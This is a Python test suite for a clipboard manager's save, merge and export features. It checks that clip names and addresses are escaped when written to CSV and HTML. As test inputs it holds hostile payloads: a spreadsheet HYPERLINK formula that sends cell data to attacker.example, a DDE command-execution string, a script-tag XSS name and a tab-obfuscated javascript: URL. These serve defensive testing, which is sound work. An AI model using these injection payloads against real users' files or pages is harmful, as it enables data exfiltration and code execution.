"""Save As, Merge Clips and Export Category List as a user meets them: the
command chosen from the File menu, the file name typed into the real save
dialog, and the written file read back from Linux (csv, the HTML text, the
PNG header and its size from ImageMagick)."""

import csv
import os
import re
import shutil
import sqlite3
import struct
import subprocess
import tempfile
import time
import unittest

from harness import (Stashling, click, give_focus, list_rows, press_keys_in_main_window,
                     screenshot, type_text, wait_for, windows, xdotool)

# A name and a window title with everything a file format must take care of.
AWKWARD_NAME = 'Tab\there "quoted" <script>alert(1)</script> Καλημέρα'
AWKWARD_WINDOW = 'Editor\t"notes.txt"'


def bmp_file(width, height):
    """A 24-bit BMP file: a blue picture with a red band."""
    stride = (width * 3 + 3) & ~3
    rows = b""
    for y in range(height):
        row = b"".join(b"\x00\x00\xff" if 10 <= y < 20 else b"\xff\x00\x00" for _ in range(width))
        rows += row + b"\x00" * (stride - width * 3)
    header = struct.pack("<IiiHHIIiiII", 40, width, height, 1, 24, 0, len(rows), 2835, 2835, 0, 0)
    return b"BM" + struct.pack("<IHHI", 14 + len(header) + len(rows), 0, 0, 54) + header + rows


# What a web page can put on the clipboard as a clip's name, and an address
# whose scheme a browser reads as "javascript:" once it drops the tab.
FORMULA_NAME = '=HYPERLINK("http://attacker.example/?q="&A3,"Click")'
TAB_SCRIPT_URL = "java\tscript:alert(document.domain)//://x"


def save_dialog():
    dialogs = [w for w in windows() if w["cls"] == "#32770" and w["visible"]
               and w["title"] == "Save As"]
    return dialogs[0] if dialogs else None


def save_through_dialog(folder, menu_keys, name):
    """Chooses the command from the File menu and types the file's path into
    the save dialog; returns the Linux path once the file is there (whole:
    it is renamed into place once written)."""
    press_keys_in_main_window("alt+f", *menu_keys)
    give_focus("Save As", wait_for(save_dialog, what="the save dialog")["hwnd"])
    path = os.path.join(folder, name)
    # Wine's drive Z: is the Linux root; the name box has the focus.
    type_text("Z:" + path.replace("/", "\\"))
    screenshot("save_dialog_" + name.replace(".", "_"))
    xdotool("key", "Return")
    wait_for(lambda: not save_dialog(), what="the save dialog to close")
    return wait_for(lambda: os.path.exists(path) and path, what=name + " written")


def start_with_clips(test_class, prefix, clips, column, values):
    """Starts the class's program on a store of `clips`, with `column` of the
    clips named in `values` set to their value, and a folder for the files."""
    assert column in ("Window", "URL")  # a column name cannot be a bound parameter
    test_class.app = Stashling()
    test_class.out = tempfile.mkdtemp(prefix=prefix)
    try:
        test_class.app.add_clips(clips)
        con = sqlite3.connect(test_class.app.store)
        for name, value in values:
            con.execute(f"UPDATE CLIPDATA SET {column} = ? WHERE Name = ?", (value, name))
        con.commit()
        con.close()
        test_class.app.start()
        test_class.app.wait_started()
        wait_for(lambda: len(list_rows()) == len(clips) + 1, what="the clips listed")
    except BaseException:
        test_class.tearDownClass()
        raise


class SaveExportTest(unittest.TestCase):
    """One program for the whole class; the tests run in the order of their
    names, the merge last since it adds a clip."""

    @classmethod
    def setUpClass(cls):
        start_with_clips(cls, "stashling-save-",
                         [("first text", "Text", b"abc", "", 0),
                          ("picture", "Bitmap", bmp_file(40, 30), "", 0),
                          ("second text", "Text", "δέλτα".encode(), "", 0),
                          (AWKWARD_NAME, "Text", b"awkward", "", 0)],
                         "Window", [(AWKWARD_NAME, AWKWARD_WINDOW)])

    @classmethod
    def tearDownClass(cls):
        cls.app.cleanup()
        shutil.rmtree(cls.out, ignore_errors=True)

    def save_through_dialog(self, menu_keys, name):
        return save_through_dialog(self.out, menu_keys, name)

    def row(self, name):
        return next(r for r in list_rows() if r["cells"][0].startswith(name))

    def test_1_export_as_csv_and_html_keeps_every_field_and_escapes_it(self):
        path = self.save_through_dialog(["e"], "list.csv")
        with open(path, encoding="utf-16", newline="") as f:
            rows = list(csv.reader(f, delimiter="\t"))
        self.assertEqual(len(rows), 5)
        self.assertTrue(all(len(r) == 8 for r in rows), rows)
        awkward = next(r for r in rows if r[0] == AWKWARD_NAME)
        self.assertEqual(awkward[3], AWKWARD_WINDOW)
        self.assertEqual(awkward[4], "Text")
        # In list order: newest first.
        self.assertEqual([r[0] for r in rows],
                         [AWKWARD_NAME, "second text", "picture", "first text",
                          "Welcome to Stashling"])

        path = self.save_through_dialog(["e"], "list.htm")
        with open(path, "rb") as f:
            html = f.read()
        # Greek is not in the ANSI code page: UTF-8 with its mark, declared.
        self.assertTrue(html.startswith(b"\xef\xbb\xbf"))
        self.assertIn(b"charset=utf-8", html[:200])
        text = html.decode("utf-8-sig")
        self.assertNotIn("<script>", text)
        self.assertIn("&lt;script&gt;alert(1)&lt;/script&gt; Καλημέρα", text)
        self.assertIn("Tab\there &quot;quoted&quot;", text)
        self.assertEqual(text.count("<tr>"), 6)  # the header and five rows
        # What a browser shows: the name as text, in one cell.
        shown = subprocess.run(["w3m", "-dump", "-cols", "1000", "-T", "text/html",
                                "-I", "UTF-8", "-O", "UTF-8", path], capture_output=True,
                               text=True, check=True).stdout
        self.assertIn('"quoted" <script>alert(1)</script> Καλημέρα', shown)
        screenshot("save_export_after_html")

    def test_2_save_as_png_writes_a_png_of_the_picture(self):
        click(self.row("picture")["point"])
        time.sleep(1)
        path = self.save_through_dialog(["a"], "picture.png")
        with open(path, "rb") as f:
            self.assertEqual(f.read(8), b"\x89PNG\r\n\x1a\n")
        size = subprocess.run(["identify", "-format", "%w %h %m", path], capture_output=True,
                              text=True, timeout=30).stdout
        self.assertEqual(size, "40 30 PNG")

    def test_2b_save_as_rtf_writes_the_document_and_nothing_after_it(self):
        click(self.row("second text")["point"])
        time.sleep(1)
        path = self.save_through_dialog(["a"], "second.rtf")
        with open(path, "rb") as f:
            document = f.read()
        self.assertTrue(document.startswith(b"{\\rtf"), document[:20])
        self.assertIn(b"\\u955?ta", document)  # λτα
        self.assertTrue(document.endswith(b"}"), document[-8:])

    def test_3_merge_two_clips_to_a_new_clip_and_to_a_file(self):
        click(self.row("second text")["point"])
        xdotool("keydown", "ctrl")
        click(self.row("first text")["point"])
        xdotool("keyup", "ctrl")
        time.sleep(0.5)
        press_keys_in_main_window("alt+f", "m", "c")
        merged = wait_for(lambda: self.app_rows(
            "SELECT c.Size, c.Window, c.Type, b.ITEM FROM CLIPDATA c JOIN BLOBS b "
            "ON b.ClipID = c.ROWID WHERE c.Name = 'Merged Clip'"), what="the merged clip")
        size, window, kind, payload = merged[0]
        self.assertEqual((str(size), window, kind), ("12", "Stashling", "Text"))
        # The newer clip comes first, as the list shows it.
        self.assertIn(b"\\u948", payload)  # δ, written as RTF
        wait_for(lambda: self.row("Merged Clip"), what="the merged clip listed")

        click(self.row("second text")["point"])
        xdotool("keydown", "ctrl")
        click(self.row("first text")["point"])
        xdotool("keyup", "ctrl")
        time.sleep(0.5)
        path = self.save_through_dialog(["m", "f"], "merged.txt")
        with open(path, "rb") as f:
            self.assertEqual(f.read(), "\ufeff\r\nδέλτα\r\nabc\r\n".encode("utf-8"))

    def app_rows(self, sql):
        con = sqlite3.connect(self.app.store)
        try:
            return con.execute(sql).fetchall()
        finally:
            con.close()


class HostileExportTest(unittest.TestCase):
    """Clips whose name or address another program chose, exported and the
    files read back as a spreadsheet and a browser would read them."""

    @classmethod
    def setUpClass(cls):
        start_with_clips(cls, "stashling-export-",
                         [(FORMULA_NAME, "Text", b"from a web page", "", 0),
                          ("@SUM(1+1)*cmd|' /C calc'!A0", "Text", b"another", "", 0),
                          ("script address", "Text", b"a script address", "", 0),
                          ("web address", "Text", b"a web address", "", 0)],
                         "URL", [("script address", TAB_SCRIPT_URL),
                                 ("web address", 'http://x.example/a b"c')])

    @classmethod
    def tearDownClass(cls):
        cls.app.cleanup()
        shutil.rmtree(cls.out, ignore_errors=True)

    def test_csv_cells_a_spreadsheet_would_run_are_text(self):
        path = save_through_dialog(self.out, ["e"], "hostile.csv")
        with open(path, encoding="utf-16", newline="") as f:
            names = [r[0] for r in csv.reader(f, delimiter="\t")]
        # The apostrophe makes a spreadsheet show the rest as text.
        self.assertIn("'" + FORMULA_NAME, names)
        self.assertIn("'@SUM(1+1)*cmd|' /C calc'!A0", names)
        self.assertIn("web address", names)
        self.assertFalse([n for n in names if n[:1] in "=+-@\t\r"], names)

    def test_html_links_only_web_addresses(self):
        path = save_through_dialog(self.out, ["e"], "hostile.htm")
        with open(path, "rb") as f:
            text = f.read().decode("utf-8-sig")
        links = re.findall(r'<A HREF="([^"]*)"', text, flags=re.IGNORECASE)
        # The web address, as Launch URL opens it; the script address is text.
        self.assertEqual(links, ["http://x.example/a%20b%22c"])
        self.assertIn("java\tscript:alert(document.domain)//://x", text)
        # What a browser makes of the file: no link whose target is script.
        shown = subprocess.run(["w3m", "-dump", "-o", "display_link_number=1", "-T", "text/html",
                                path], capture_output=True, text=True, check=True).stdout
        self.assertNotIn("javascript:", shown.replace("\t", ""))


if __name__ == "__main__":
    unittest.main()
